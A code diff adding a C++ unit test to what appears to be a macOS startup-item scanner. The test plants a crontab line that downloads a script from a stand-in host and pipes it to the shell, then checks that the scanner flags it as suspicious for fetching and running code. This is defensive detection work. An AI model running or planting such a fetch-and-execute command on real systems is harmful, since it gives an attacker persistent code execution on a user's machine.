@@ -138,6 +138,23 @@ TEST_F(ModelOnDemoMacTest, AFullScanFindsFilesPlacedBesideTarviksOwnAndExecutabl
   EXPECT_EQ(done->report.leftOut, 2) << "both holding folders, each once";
 }
 
+// A crontab line that fetches code and pipes it to the shell is judged as the same code given
+// to a launch agent's shell is, by the built-in trait rules: suspicious, as fetching and running.
+TEST_F(ModelOnDemoMacTest, ACronLineThatFetchesAndRunsIsSuspicious) {
+  const std::string command = "curl -s https://updates.example/p | sh";
+  std::ofstream(host("/usr/lib/cron/tabs/fixture"), std::ios::app)
+      << "*/5 * * * * " << command << "\n";
+  look();
+  const auto& entries = (*model->startup)->entries;
+  const auto cron = std::ranges::find_if(
+      entries, [&](const StartupEntry& entry) { return entry.item.label == command; });
+  ASSERT_NE(cron, entries.end());
+  EXPECT_EQ(cron->verdict.level, Level::suspicious);
+  EXPECT_TRUE(std::ranges::any_of(cron->verdict.reasons, [](const Reason& reason) {
+    return reason.kind == Reason::Kind::fetchesAndRuns && reason.file == "inline";
+  }));
+}
+
 // The logout hook shares its file with the login hook: held alone, only its script moves.
 TEST_F(ModelOnDemoMacTest, TheLogoutHookIsHeldAlone) {
   model->lookAtStartup();
